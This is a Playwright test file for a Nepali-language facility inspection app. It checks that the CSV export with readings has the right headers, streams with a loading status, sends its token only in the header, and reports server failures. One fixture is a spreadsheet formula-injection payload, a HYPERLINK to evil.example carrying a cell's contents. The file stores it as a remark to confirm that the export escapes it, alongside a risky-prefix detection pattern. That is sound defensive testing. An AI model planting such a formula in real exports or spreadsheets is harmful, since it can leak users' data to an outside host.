// The reports' export with readings, on a laptop and on a phone: the file's header carries the
// plain export's columns, every reading of the category and the column of flags; a cell a
// spreadsheet would run as a formula starts with '; the button shows what has arrived while the
// server streams, and a failure says so in the user's language.
import { readFile } from 'node:fs/promises';
import { inspectionCategories } from '@korvel/catalogue';
import type { Locator, Page } from '@playwright/test';
import Papa from 'papaparse';
import { expect, loginAs, test, type Api } from '../fixtures';
import { clockToday } from '../support/clock';
import { topPage } from '../support/screens';

const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
const exportButton = (reports: Locator) =>
  reports.getByRole('button', { name: 'रिडिङसहित निर्यात' });

/** Today's pending daily well pump record, sent back with a remark that reads as a formula. */
async function sendBackWithFormula(api: Api): Promise<string> {
  const token = await api.login('manager', 'manager');
  const found = (await api.get(
    `record/manager?from_date=${clockToday}&to_date=${clockToday}&facility_type=WP&frequency_type=daily`,
    token,
  )) as { data: { record_id: string; status: string }[] };
  const target = found.data.find((r) => r.status === 'Pending');
  if (target === undefined) throw new Error('the demo data has no pending well pump today');
  await api.control('review', {
    recordId: Number(target.record_id),
    action: 'sendback',
    remarks: formula,
    reviewer: 'Manager',
  });
  return target.record_id;
}

async function openWellPumpReports(page: Page): Promise<Locator> {
  await loginAs(page, 'manager', 'manager');
  await expect(page.getByTestId('manager-home')).toBeVisible();
  await page.goto(`/manager/reports?from=${clockToday}&to=${clockToday}&type=wp&frequency=daily`);
  const reports = topPage(page, 'ReportsRoute');
  await expect(reports.getByTestId('report-count')).toBeVisible();
  return reports;
}

async function downloadedRows(page: Page, reports: Locator): Promise<string[][]> {
  const download = page.waitForEvent('download');
  await exportButton(reports).click();
  const file = await download;
  expect(file.suggestedFilename()).toBe(
    `korvel-records-with-readings-${clockToday}-to-${clockToday}.csv`,
  );
  const bytes = await readFile(await file.path());
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  return Papa.parse<string[]>(bytes.subarray(3).toString('utf8'), { skipEmptyLines: true }).data;
}

const wellPumpLabels = (
  inspectionCategories.daily.find((c) => c.postName === 'wellpump')?.groups ?? []
)
  .flatMap((group) => group.items)
  .map((item) => item.label.replace(/\s*\*\s*$/, ''));

const layouts = [
  { name: 'laptop', viewport: { width: 1366, height: 768 } },
  { name: 'phone', viewport: { width: 390, height: 844 } },
] as const;

for (const layout of layouts)
  test(`${layout.name}: the file has the category's readings, the flags and the formula as text`, async ({
    page,
    api,
  }) => {
    await page.setViewportSize(layout.viewport);
    const recordId = await sendBackWithFormula(api);
    const reports = await openWellPumpReports(page);
    const shown = Number(await reports.getByTestId('report-count').locator('strong').textContent());
    expect(shown).toBeGreaterThan(0);

    const [header = [], ...rows] = await downloadedRows(page, reports);
    expect(header.slice(0, 3)).toEqual(['रेकर्ड आईडी', 'मिति र समय', 'मिति (वि.सं.)']);
    expect(header.slice(12, 12 + wellPumpLabels.length)).toEqual(wellPumpLabels);
    expect(header.at(-1)).toBe('सीमाबाहिरका मान');
    expect(rows).toHaveLength(shown);
    const row = rows.find((cells) => cells[0] === recordId);
    expect(row?.[9]).toBe(`'${formula}`);
    // The record's readings as the operator typed them, under their headers.
    const voltage = header.indexOf('भोल्टेज(V)');
    expect(row?.[voltage]).toMatch(/^\d/);
    const risky = rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell));
    expect(risky).toEqual([]);
  });

test('shows what has arrived while it downloads, and says why it failed', async ({ page, api }) => {
  const reports = await openWellPumpReports(page);
  // Held a moment at the server: the button says it is downloading meanwhile.
  await api.control('faults', {
    rules: [{ method: 'GET', pathPrefix: 'record/manager/export', delayMs: 1500, times: 1 }],
  });
  const download = page.waitForEvent('download');
  const request = page.waitForRequest((each) =>
    new URL(each.url()).pathname.endsWith('/record/manager/export'),
  );
  await exportButton(reports).click();
  await expect(reports.getByRole('status').filter({ hasText: 'डाउनलोड हुँदै…' })).toBeVisible();
  await download;
  // The session travels in the header, never in the address.
  const sent = await request;
  expect(sent.headers().authorization).toMatch(/^Bearer \S{20,}$/);
  const token = sent.headers().authorization.slice('Bearer '.length);
  expect(sent.url()).not.toContain(token);
  expect(new URL(sent.url()).searchParams.get('facility_type')).toMatch(/^wp$/i);
  await expect(exportButton(reports)).toBeEnabled();

  await api.control('faults', {
    rules: [
      {
        method: 'GET',
        pathPrefix: 'record/manager/export',
        status: 500,
        body: '{"message":"Server Error"}',
        times: 1,
      },
    ],
  });
  await exportButton(reports).click();
  await expect(page.getByText('निर्यात हुन सकेन: सर्भरमा आन्तरिक त्रुटि भयो')).toBeVisible();
  await expect(exportButton(reports)).toBeEnabled();
});
